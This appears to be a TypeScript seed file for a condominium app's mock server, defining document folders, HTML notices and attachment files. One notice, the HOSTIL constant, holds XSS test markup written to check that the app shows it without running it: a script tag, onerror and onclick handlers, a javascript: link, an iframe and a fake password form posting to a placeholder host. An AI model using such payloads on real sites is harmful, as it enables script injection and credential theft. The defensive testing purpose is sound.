/**
 * Published documents of each condominium, in folders, kept in `db.extra.documentos`. The texts
 * show formatting, a table, a picture and links; one carries hostile markup, which the app must
 * show without running. Attachments name files under server/files/documentos, one of every type
 * the app opens, a type it does not know, and one the server refuses.
 */
import type { Ctx, Db } from '../core.js';

/**
 * The shown name and the stored file are separate, so one file can back several attachments:
 * "Ata-Novembro-2026.PDF" in condominium 101 and "Ata.PDF" in 202 both point to
 * ata-assembleia-novembro.pdf. Every `arquivo` seeded below is also a key of ARQUIVOS_DOCUMENTOS;
 * a new attachment needs its entry there too.
 */
export interface AnexoRec {
  /** As shown, and (lowered) the file name on the phone. */
  nome: string;
  /** File under /files/documentos/. */
  arquivo: string;
}

/**
 * A document has no id of its own; within the table it is told apart by its folder and its
 * position in that folder's list, so reordering the list changes what a position refers to.
 */
export interface DocumentoRec {
  titulo: string;
  /** HTML; `{origem}` stands for the server's public address. */
  texto: string;
  /**
   * Attachments of this document, not nested documents, although PastaRec uses the same field name
   * for its documents. A document without attachments has an empty array, never a missing field.
   */
  documentos: AnexoRec[];
}

export interface PastaRec {
  /**
   * Unique over the whole table, not per condominium: 101 has folders 12 to 15 and 202 has 21 and
   * 22, so an id alone is enough to find a folder.
   */
  id: number;
  condominio: number;
  descricao: string;
  /**
   * May be empty: folders 15 and 22 are seeded with no documents, which gives each condominium one
   * empty folder to show.
   */
  documentos: DocumentoRec[];
}

export interface DocumentosTable {
  pastas: PastaRec[];
}

/** Attachment files on disk, with their content types: the only names ever served. */
export const ARQUIVOS_DOCUMENTOS: Readonly<Record<string, string>> = {
  'ata-assembleia-novembro.pdf': 'application/pdf',
  'foto-portaria.jpg': 'image/jpeg',
  'foto-piscina.jpeg': 'image/jpeg',
  'planta-salao.png': 'image/png',
  'aviso-obras.gif': 'image/gif',
  'planta-garagem.bmp': 'image/bmp',
  'convencao-condominio.docx': 'application/vnd.openxmlformats-officedocument.wordprocessingml.document',
  'regulamento-mudancas.doc': 'application/msword',
  'orcamento-2027.xlsx': 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet',
  'consumo-agua-2026.xls': 'application/vnd.ms-excel',
  'horarios-portaria.txt': 'text/plain; charset=utf-8',
  'fotos-obra.zip': 'application/zip',
  'restrito.pdf': 'application/pdf',
};

/** Files the server holds but refuses to hand out (a 403), as a misconfigured share would. */
export const ARQUIVOS_RESTRITOS: ReadonlySet<string> = new Set(['restrito.pdf']);

/**
 * Returns the live table, not a copy, so a change made through the result stays in the database.
 * It also works before seeding, when it yields a table with no folders.
 */
export function tabelaDocumentos(db: Db): DocumentosTable {
  // The cast only informs the compiler; nothing checks at run time that the stored value has this
  // shape.
  let t = db.extra.documentos as DocumentosTable | undefined;
  if (!t) {
    t = { pastas: [] };
    // The new table is stored before it is returned; otherwise each call would build a separate
    // one and folders added to it would be lost.
    db.extra.documentos = t;
  }
  return t;
}

/**
 * The pieces are plain quoted strings, not template literals, so `{origem}` stays in the stored
 * text as a literal marker to be replaced when the server's address is known. The picture it
 * points to is also attached to the document that uses this text, so the same file is reached both
 * inline and as an attachment.
 */
const OBRAS =
  '<h2>Obras na garagem</h2>' +
  '<p>A partir de <strong>7 de dezembro</strong> a garagem do <em>bloco B</em> passa por ' +
  'impermeabilização. Confira as etapas:</p>' +
  '<table><thead><tr><th>Etapa</th><th>Período</th><th>Vagas</th></tr></thead><tbody>' +
  '<tr><td>Limpeza e preparo</td><td>07/12 a 11/12</td><td>B-01 a B-20</td></tr>' +
  '<tr><td>Impermeabilização</td><td>14/12 a 23/12</td><td>B-21 a B-40</td></tr>' +
  '<tr><td>Pintura e sinalização</td><td>04/01 a 08/01</td><td>todas</td></tr>' +
  '</tbody></table>' +
  '<p>Planta das vagas afetadas:</p>' +
  '<p><img src="{origem}/files/documentos/planta-salao.png" alt="Planta das vagas afetadas" width="240"></p>' +
  '<ul><li>Os veículos devem ser retirados na véspera de cada etapa.</li>' +
  '<li>Dúvidas com a administração.</li></ul>' +
  '<p>Mais informações no <a href="https://www.exemplo.com.br/obras-garagem">site da construtora</a>.</p>';

// What a careless editor, or someone with a stolen login, might publish: it must show as text and
// pictures only.
const HOSTIL =
  '<h2>Comunicado sobre a portaria</h2>' +
  '<p>Prezados condôminos, a portaria terá <b>novo horário</b> a partir de janeiro.</p>' +
  '<script>document.title = "invadido"; window.__xss = "script";</script>' +
  '<img src="{origem}/files/documentos/inexistente.png" onerror="window.__xss = \'onerror\'" alt="">' +
  '<p onclick="window.__xss = \'onclick\'">Toque aqui para ver os horários.</p>' +
  '<p><a href="javascript:window.__xss=\'link\'">Confirmar leitura</a></p>' +
  '<iframe src="https://www.exemplo.com.br/"></iframe>' +
  '<form action="https://www.exemplo.com.br/roubo"><input name="senha" placeholder="Sua senha"><button>Enviar</button></form>' +
  '<style>body { display: none; }</style>' +
  '<p style="position:fixed;inset:0;background:red">Fim do comunicado.</p>';

/**
 * Keeps the folder list below compact. Both numbers are positional, id first and condominium
 * second, and the compiler cannot notice if they are swapped. The documents array is stored as
 * given, without copying.
 */
function pasta(id: number, condominio: number, descricao: string, documentos: DocumentoRec[]): PastaRec {
  return { id, condominio, descricao, documentos };
}

/**
 * Assigns a whole new folder list to the existing table, so running it again gives the same six
 * folders instead of adding duplicates. The record literals are built anew on each call, so
 * changes made to earlier records do not carry over, and code already holding the table sees the
 * new list.
 */
export function seed(db: Db, _ctx: Ctx): void {
  tabelaDocumentos(db).pastas = [
    pasta(12, 101, 'Atas de assembleia', [
      {
        titulo: 'Ata da assembleia de novembro de 2026',
        texto:
          '<p>Realizada em <strong>25/11/2026</strong>, com 42 unidades presentes.</p>' +
          '<ol><li>Aprovadas as contas de outubro.</li><li>Aprovada a pintura da fachada.</li></ol>',
        documentos: [
          { nome: 'Ata-Novembro-2026.PDF', arquivo: 'ata-assembleia-novembro.pdf' },
          { nome: 'Foto-Portaria.JPG', arquivo: 'foto-portaria.jpg' },
        ],
      },
      {
        titulo: 'Ata da assembleia extraordinária de setembro',
        texto: '<p>Eleição do novo conselho fiscal. Sem anexos.</p>',
        documentos: [],
      },
    ]),
    pasta(13, 101, 'Convenção e regulamentos', [
      {
        titulo: 'Convenção do condomínio',
        texto: '<p>Texto integral da convenção e o regulamento de mudanças.</p>',
        documentos: [
          { nome: 'Convencao.docx', arquivo: 'convencao-condominio.docx' },
          { nome: 'Regulamento-Mudancas.DOC', arquivo: 'regulamento-mudancas.doc' },
        ],
      },
      {
        titulo: 'Horários da portaria',
        texto: '<p>Horários de funcionamento e de entregas.</p>',
        documentos: [{ nome: 'Horarios-Portaria.txt', arquivo: 'horarios-portaria.txt' }],
      },
    ]),
    pasta(14, 101, 'Comunicados', [
      {
        titulo: 'Obras na garagem',
        texto: OBRAS,
        documentos: [
          { nome: 'Planta-Garagem.bmp', arquivo: 'planta-garagem.bmp' },
          { nome: 'Aviso-Obras.gif', arquivo: 'aviso-obras.gif' },
          { nome: 'Foto-Piscina.jpeg', arquivo: 'foto-piscina.jpeg' },
          { nome: 'Planta-Salao.png', arquivo: 'planta-salao.png' },
          { nome: 'Fotos-Obra.zip', arquivo: 'fotos-obra.zip' },
          { nome: 'Laudo-Restrito.pdf', arquivo: 'restrito.pdf' },
        ],
      },
      { titulo: 'Comunicado sobre a portaria', texto: HOSTIL, documentos: [] },
      {
        titulo: 'Orçamento 2027',
        texto: '<p>Previsão orçamentária para 2027 e o consumo de água do ano.</p>',
        documentos: [
          { nome: 'Orcamento-2027.XLSX', arquivo: 'orcamento-2027.xlsx' },
          { nome: 'Consumo-Agua-2026.xls', arquivo: 'consumo-agua-2026.xls' },
        ],
      },
    ]),
    pasta(15, 101, 'Balancetes 2025', []),
    pasta(21, 202, 'Atas', [
      {
        titulo: 'Ata da assembleia de outubro',
        texto: '<p>Aprovada a troca do interfone.</p>',
        documentos: [{ nome: 'Ata.PDF', arquivo: 'ata-assembleia-novembro.pdf' }],
      },
    ]),
    pasta(22, 202, 'Regulamentos', []),
  ];
}
